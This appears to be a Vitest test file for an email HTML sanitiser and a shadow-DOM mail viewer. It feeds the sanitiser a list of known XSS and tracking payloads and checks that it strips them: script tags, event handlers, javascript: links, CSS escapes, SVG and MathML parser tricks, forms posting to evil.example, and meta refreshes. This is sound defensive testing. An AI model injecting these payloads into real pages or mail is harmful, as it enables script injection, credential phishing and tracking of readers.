import { act, cleanup, fireEvent, render } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { sanitizeMailHtml } from './mailHtml';
import { MailView } from './MailView';

const pwned = () => (window as { __pwned?: number }).__pwned;

/** Parses the sanitiser's output for inspection. */
function parsed(html: string, showImages = false): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeMailHtml(html, { showImages }).html;
  return box;
}

/** Every address the result could load or navigate to, by attribute. */
function addresses(box: HTMLElement): string[] {
  const out: string[] = [];
  for (const el of box.querySelectorAll('*')) {
    for (const name of el.getAttributeNames()) {
      const v = el.getAttribute(name) ?? '';
      if (/^(src|srcset|href|background|poster|action|formaction|xlink:href|data)$/i.test(name))
        out.push(`${name}=${v}`);
      if (name === 'style' && /url\s*\(/i.test(v)) out.push(`style=${v}`);
    }
  }
  return out;
}

afterEach(() => {
  cleanup();
  delete (window as { __pwned?: number }).__pwned;
});

describe('the mail sanitiser', () => {
  const hostile: [string, string][] = [
    ['a script element', '<p>Szia</p><script>window.__pwned = 1</script>'],
    ['a script in upper case', '<SCRIPT>window.__pwned = 1</SCRIPT>'],
    ['an onerror handler', '<img src="x" onerror="window.__pwned = 1"><p>Szia</p>'],
    ['handlers on ordinary tags', '<p onclick="window.__pwned=1" onmouseover="x()">a</p><body onload="x()">'],
    ['a javascript: link', '<a href="javascript:window.__pwned=1">kattints</a>'],
    ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:alert(1)">kattints</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    [
      'a style element',
      '<style>body { display: none } * { background: url(https://t.example/x) }</style><p>Szia</p>',
    ],
    ['an unclosed style element', '<p>a</p><style>* { display:none }'],
    ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 99999">Fizess!</div>'],
    ['a CSS escape hiding url()', '<div style="background: \\75 rl(https://t.example/x)">x</div>'],
    ['a CSS expression', '<div style="width: expression(alert(1))">x</div>'],
    ['a CSS import', '<div style="@import url(https://t.example/x.css)">x</div>'],
    [
      'an svg with a script',
      '<svg><script>window.__pwned = 1</script><image href="https://t.example/i.png"/></svg>',
    ],
    ['an svg onload', '<svg onload="window.__pwned = 1"><circle r="4"/></svg>'],
    ['an svg use of a remote sprite', '<svg><use xlink:href="https://t.example/s.svg#a"/></svg>'],
    ['math with a parser trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example"><input name="pw"><button formaction="https://e.example">Küld</button></form>',
    ],
    ['an iframe', '<iframe src="https://evil.example"></iframe>'],
    ['an srcdoc frame', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
    [
      'an object and an embed',
      '<object data="https://e.example/x.swf"></object><embed src="https://e.example/y">',
    ],
    ['a base element', '<base href="https://evil.example/"><a href="/x">x</a>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a link stylesheet', '<link rel="stylesheet" href="https://t.example/x.css">'],
    ['a clobbering id', '<img id="root" name="getElementById"><p class="MuiBox-root">Szia</p>'],
    ['a legacy background', '<table background="https://t.example/bg.png"><tr><td>x</td></tr></table>'],
    [
      'a video poster',
      '<video poster="https://t.example/p.png"><source src="https://t.example/v.mp4"></video>',
    ],
    ['a template', '<template><img src=x onerror="window.__pwned=1"></template>'],
  ];

  it.each(hostile)('%s: nothing runs, loads or escapes', (_name, html) => {
    const box = parsed(html);
    document.body.appendChild(box);
    expect(
      box.querySelector(
        'script, style, svg, math, form, input, button, iframe, object, embed, base, meta, link, video, source, template',
      ),
    ).toBeNull();
    for (const el of box.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) {
        expect(attr.startsWith('on')).toBe(false);
        expect(['id', 'name', 'class', 'srcdoc'].includes(attr)).toBe(false);
      }
      expect(el.getAttribute('style') ?? '').not.toMatch(/url\s*\(|expression|@import|fixed|\\/i);
    }
    for (const a of addresses(box)) expect(a).toMatch(/^href=(https?:|mailto:|\/)/i);
    expect(pwned()).toBeUndefined();
    box.remove();
  });

  it.each<[string, string, string]>([
    ['http', '<a href="https://shop.test/r/42">r</a>', 'https://shop.test/r/42'],
    ['mailto', '<a href="mailto:info@shop.test">m</a>', 'mailto:info@shop.test'],
  ])('a %s link stays, opening apart from this page', (_name, html, href) => {
    const a = parsed(html).querySelector('a')!;
    expect(a.getAttribute('href')).toBe(href);
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each<[string, string, string]>([
    ['img src', '<img alt="k" src="https://t.test/a.png">', 'img'],
    ['protocol-relative src', '<img alt="k" src="//t.test/a.png">', 'img'],
    ['srcset', '<img alt="k" srcset="https://t.test/a.png 1x, https://t.test/b.png 2x">', 'img'],
    ['CSS url()', '<div style="color: red; background-image: url(\'https://t.test/bg.png\')">x</div>', 'div'],
    [
      'a quoted CSS url() in a table cell',
      '<table><tr><td style="background: url(&quot;https://t.test/bg.png&quot;) no-repeat">x</td></tr></table>',
      'td',
    ],
  ])('a remote image by %s waits until asked for', (_name, html) => {
    const held = sanitizeMailHtml(html);
    expect(held.blockedImages).toBe(1);
    expect(addresses(parsed(html))).toEqual([]);
    const shown = sanitizeMailHtml(html, { showImages: true });
    expect(shown.blockedImages).toBe(0);
    expect(addresses(parsed(html, true)).join(' ')).toMatch(/t\.test/);
  });

  it('keeps the rest of a style when only its image waits', () => {
    const div = parsed(
      '<div style="color: red; background-image: url(https://t.test/bg.png)">x</div>',
    ).querySelector('div')!;
    expect(div.getAttribute('style')).toBe('color: red');
  });

  it('inline images show at once; other image functions never', () => {
    const box = parsed(
      '<img alt="i" src="data:image/png;base64,iVBORw0KGgo="><div style="background: image-set(\'https://t.test/a.png\' 1x)">x</div>',
      true,
    );
    expect(box.querySelector('img')!.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
    expect(box.querySelector('div')!.hasAttribute('style')).toBe(false);
  });

  it('keeps the ordinary formatting of a mail', () => {
    const box = parsed(
      '<table width="600" cellpadding="4" bgcolor="#fff"><tr><td align="center" style="color: #333; font-weight: bold">Tisztelt <b>Csapat</b>!</td></tr></table><ul><li>egy</li></ul><blockquote>idézet</blockquote>',
    );
    const td = box.querySelector('td')!;
    expect(td.getAttribute('align')).toBe('center');
    expect(td.getAttribute('style')).toBe('color: #333; font-weight: bold');
    expect(box.querySelector('table')!.getAttribute('width')).toBe('600');
    expect(box.querySelector('li')).toHaveTextContent('egy');
    expect(box.querySelector('blockquote')).toHaveTextContent('idézet');
  });

  it.each([
    ['a megabyte of paragraphs', '<p>Szöveg és még szöveg</p>'.repeat(40_000)],
    ['an unclosed style', '<p>a</p><style' + ' x'.repeat(500_000)],
    ['repeated unclosed tags', '<div '.repeat(200_000)],
  ])('%s and twice as much both finish', (_name, body) => {
    expect(typeof sanitizeMailHtml(body).html).toBe('string');
    expect(typeof sanitizeMailHtml(body + body).html).toBe('string');
  });
});

describe('the mail view', () => {
  const props = {
    css: 'a { color: #2563EB; }',
    fontSize: 13.5,
    lineHeight: 1.5,
    color: '#1E293B',
    loadImagesLabel: 'Képek betöltése',
    showImages: false,
    onShowImages: () => {},
    onOpenLink: () => {},
  };

  it('draws in a shadow root with its own styles; the page cannot see or style the mail', () => {
    const { getByTestId } = render(
      <MailView {...props} html='<p>Szia <a href="https://shop.test/x">itt</a></p>' />,
    );
    const host = getByTestId('mail-view');
    expect(host.querySelector('p')).toBeNull();
    const root = host.shadowRoot!;
    expect(root.querySelector('p')).toHaveTextContent('Szia itt');
    expect(root.querySelector('style')!.textContent).toContain('a { color: #2563EB; }');
    expect(root.querySelector('style')!.textContent).toContain('font-size: 13.5px');
  });

  it.each([
    ['https://shop.test/x', ['https://shop.test/x']],
    ['mailto:a@shop.test', ['mailto:a@shop.test']],
  ])('a tap on a link %s goes to the opener, not the page', (href, opened) => {
    const onOpenLink = vi.fn();
    const { getByTestId } = render(
      <MailView {...props} html={`<a href="${href}">link</a>`} onOpenLink={onOpenLink} />,
    );
    const a = getByTestId('mail-view').shadowRoot!.querySelector('a')!;
    const event = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true });
    act(() => void a.dispatchEvent(event));
    expect(event.defaultPrevented).toBe(true);
    expect(onOpenLink.mock.calls.map((c) => c[0])).toEqual(opened);
  });

  it('remote images wait for the button, which then goes away', () => {
    const html = '<img alt="t" src="https://t.test/a.png">';
    const onShowImages = vi.fn();
    const view = render(<MailView {...props} html={html} onShowImages={onShowImages} />);
    const img = () => view.getByTestId('mail-view').shadowRoot!.querySelector('img')!;
    expect(img().hasAttribute('src')).toBe(false);
    fireEvent.click(view.getByText('Képek betöltése'));
    expect(onShowImages).toHaveBeenCalledTimes(1);
    view.rerender(<MailView {...props} html={html} showImages onShowImages={onShowImages} />);
    expect(img().getAttribute('src')).toBe('https://t.test/a.png');
    expect(view.queryByText('Képek betöltése')).toBeNull();
  });

  it('left to itself, the view loads the images once asked and tells the caller', () => {
    const onShowImages = vi.fn();
    const view = render(
      <MailView
        {...props}
        html='<div style="background: url(https://t.test/bg.png)">x</div>'
        showImages={undefined}
        onShowImages={onShowImages}
      />,
    );
    const div = () => view.getByTestId('mail-view').shadowRoot!.querySelector('.mail > div')!;
    expect(div().hasAttribute('style')).toBe(false);
    fireEvent.click(view.getByText('Képek betöltése'));
    expect(div().getAttribute('style')).toContain('https://t.test/bg.png');
    expect(onShowImages).toHaveBeenCalledTimes(1);
    expect(view.queryByTestId('mail-load-images')).toBeNull();
  });

  it('no button without remote images', () => {
    const view = render(<MailView {...props} html="<p>x</p>" />);
    expect(view.queryByTestId('mail-load-images')).toBeNull();
  });
});
